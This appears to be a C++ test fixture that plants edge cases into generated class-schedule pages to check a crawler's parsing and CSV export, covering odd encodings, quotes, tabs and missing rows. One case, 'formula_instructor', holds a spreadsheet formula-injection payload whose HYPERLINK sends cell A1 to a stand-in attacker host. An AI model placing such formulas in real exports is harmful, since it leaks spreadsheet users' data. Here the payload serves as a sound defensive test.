// The odd cases planted among the ordinary class pages.
#include "section_plan.h"

namespace zelkor::sample {

namespace {

// The school has to follow the department, as MakePlan filled in the one that belongs to the
// subject's usual department.
void UseDepartment(SectionPlan& s, const std::string& Name) {
  s.Department = Name;
  s.School = FindDepartment(Name).School;
}

}  // namespace

// Each case is a name and an edit of a plan that MakePlan has already filled, made before
// RenderClass reads it. A plan holds what the page shows (TimeCell, Enrollment, Number) beside
// what the crawl must find (Time, Location, Students, DivisionCode). An edit to one side does not
// reach the other, so a case must set both where they change.
const std::vector<PlantedCase>& PlantedCases() {
  static const std::vector<PlantedCase> plants = {
      {"department_in_tags_and_lines", [](SectionPlan& s, RandomSource&) { s.DepartmentStyle = 2; }},
      {"short_section_key",
       [](SectionPlan& s, RandomSource&) {
         // With KeyFits false, RenderClass shows SectionKey as it stands and leaves the six values
         // read from the key empty. Dropping the section's first character makes the key one byte
         // short.
         s.KeyFits = false;
         s.SectionKey = s.Year + s.Semester + s.SubjectCode + s.Course + s.Division + s.Section.substr(1);
       }},
      {"rows_in_other_order", [](SectionPlan& s, RandomSource&) { s.Shuffled = true; }},
      {"missing_rows",
       [](SectionPlan& s, RandomSource&) { s.HasSubjectRow = s.HasDivisionRow = s.HasSchoolRow = false; }},
      {"no_department_row", [](SectionPlan& s, RandomSource&) { s.HasDepartmentRow = false; }},
      {"time_without_br",
       [](SectionPlan& s, RandomSource&) {
         // Without a <br> the whole cell counts as the time and the location is empty.
         s.TimeCell = s.Time = "TBA";
         s.Location = "";
       }},
      {"comma_and_quotes_in_name",
       [](SectionPlan& s, RandomSource&) {
         s.TitleWords = {"Ethics,", "\"Goods\"", "and", "Lives"};
       }},
      {"line_break_in_value",
       [](SectionPlan& s, RandomSource& r) {
         // The CR LF stays in the expected value; only CsvField turns it into two blanks, and the
         // comma puts the field in quotes.
         s.Instructor = r.Pick(LastNames()) + ",\r\n" + r.Pick(FirstNames());
       }},
      {"bytes_above_127",
       [](SectionPlan& s, RandomSource&) {
         s.Instructor = "Jos\xe9 M\xfcller";  // Latin-1
         s.Location = "Zo\xc3\xab Hall 110";  // UTF-8
         // TimeCell is a copy made earlier, so it must be joined again after Location changes.
         s.TimeCell = s.Time + "<br>" + s.Location;
       }},
      {"tab_in_value",
       [](SectionPlan& s, RandomSource&) {
         s.Location = "UW1\t121";
         s.TimeCell = s.Time + "<br>" + s.Location;
       }},
      {"department_without_code", [](SectionPlan& s, RandomSource&) { UseDepartment(s, "Cartography"); }},
      {"department_from_next_row", [](SectionPlan& s, RandomSource&) { UseDepartment(s, "Dance"); }},
      {"department_with_entity",
       [](SectionPlan& s, RandomSource&) { UseDepartment(s, "Arts &amp; Sciences"); }},
      {"department_listed_twice",
       [](SectionPlan& s, RandomSource&) { UseDepartment(s, "Computing and Software Systems"); }},
      {"unknown_semester", [](SectionPlan& s, RandomSource&) { s.Semester = '4'; }},
      {"time_begins_with_br",
       [](SectionPlan& s, RandomSource&) {
         s.TimeCell = "<br>Online";
         s.Time = "";
         s.Location = "Online";
       }},
      {"location_with_second_br",
       [](SectionPlan& s, RandomSource& r) {
         // The cell is divided at its first <br> only, so the second one stays inside the expected
         // location.
         s.Location += "<br>Lab: " + RandomRoom(r);
         s.TimeCell = s.Time + "<br>" + s.Location;
       }},
      {"quotes_in_value",
       [](SectionPlan& s, RandomSource& r) { s.Instructor = "Pat \"PJ\" " + r.Pick(LastNames()); }},
      {"enrollment_leading_blank",
       [](SectionPlan& s, RandomSource&) {
         s.Enrollment = " " + s.Enrollment;
         s.Students = "";
       }},
      {"enrollment_in_tags",
       [](SectionPlan& s, RandomSource&) {
         // Students is used for the page before it is emptied as the expected value; the order of
         // these two lines matters.
         s.Enrollment = "<b>" + s.Students + "</b> students";
         s.Students = "";
       }},
      {"four_byte_number",
       [](SectionPlan& s, RandomSource&) {
         s.Number = s.Course;
         s.DivisionCode = "";
       }},
      {"empty_values",
       [](SectionPlan& s, RandomSource&) { s.Instructor = s.CallNumber = s.Enrollment = s.Students = ""; }},
      {"apostrophe_and_semicolon",
       [](SectionPlan& s, RandomSource& r) { s.Instructor = "O'Neil; " + r.Pick(FirstNames()); }},
      {"control_byte",
       [](SectionPlan& s, RandomSource&) {
         // The literal is in two parts because a hex escape takes every hex digit after it, and
         // the D of "Division" is one. The CSV shows "Upper Division".
         s.DivisionName =
             "Upper\x1f"
             "Division";
       }},
  };
  return plants;
}

const std::vector<PlantedCase>& SpreadsheetCases() {
  static const std::vector<PlantedCase> plants = {
      // What a spreadsheet runs as a formula when a cell holds it as it is.
      {"formula_instructor",
       [](SectionPlan& s, RandomSource&) {
         s.Instructor = "=HYPERLINK(\"http://attacker.invalid/?\"&A1,\"Click\")";
       }},
      // A page of a bulletin written on Windows: bytes 0x80-0x9F are its
      // quotes and dashes, which Latin-1 would read as control characters.
      {"windows_1252_page",
       [](SectionPlan& s, RandomSource&) {
         s.Instructor =
             "Ren\xe9"
             "e O\x92"
             "Brien";
         s.Time += " \x96 by arrangement";
         s.TimeCell = s.Time + "<br>" + s.Location;
       }},
  };
  return plants;
}

}  // namespace zelkor::sample
